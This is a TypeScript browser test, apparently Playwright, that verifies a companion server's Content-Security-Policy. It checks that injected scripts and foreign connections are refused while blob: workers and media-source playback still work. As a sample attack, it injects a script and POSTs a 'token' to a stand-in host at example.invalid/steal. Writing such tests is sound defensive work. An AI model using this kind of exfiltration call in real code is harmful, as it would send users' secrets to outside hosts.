import { expect, test } from './fixtures.ts';

// The page the companion server serves runs its own code and talks to the server alone; the
// players' blob: workers and media-source addresses still work. (Every other browser test checks
// that its screens raise no policy violation.)
test('the page refuses injected scripts and foreign connections but allows what playback needs', async ({
  page,
  companion,
}) => {
  const response = await page.goto(`${companion.url}?test`);
  expect(response?.headers()['content-security-policy']).toContain("script-src 'self'");
  await page.getByTestId('hero-live').waitFor();

  const outcome = await page.evaluate(async () => {
    const refused: string[] = [];
    document.addEventListener('securitypolicyviolation', (event) => refused.push(event.effectiveDirective));
    const w = window as unknown as { injected?: boolean };

    const script = document.createElement('script');
    script.textContent = 'window.injected = true';
    document.head.append(script);

    const foreign = await fetch('http://example.invalid/steal', { method: 'POST', body: 'token' }).then(
      () => 'sent',
      () => 'refused',
    );

    const worker = new Worker(
      URL.createObjectURL(new Blob(['postMessage(6 * 7)'], { type: 'text/javascript' })),
    );
    const fromWorker = await new Promise((resolve) => (worker.onmessage = (event) => resolve(event.data)));
    worker.terminate();

    const video = document.createElement('video');
    const source = new MediaSource();
    video.src = URL.createObjectURL(source);
    const mediaSource = await new Promise((resolve) => {
      source.addEventListener('sourceopen', () => resolve('open'));
      video.addEventListener('error', () => resolve('refused'));
    });

    // Violation reports arrive as tasks of their own.
    await new Promise((resolve) => setTimeout(resolve, 100));
    return { injected: w.injected === true, foreign, fromWorker, mediaSource, refused };
  });

  expect(outcome).toEqual({
    injected: false,
    foreign: 'refused',
    fromWorker: 42,
    mediaSource: 'open',
    refused: ['script-src-elem', 'connect-src'],
  });
});
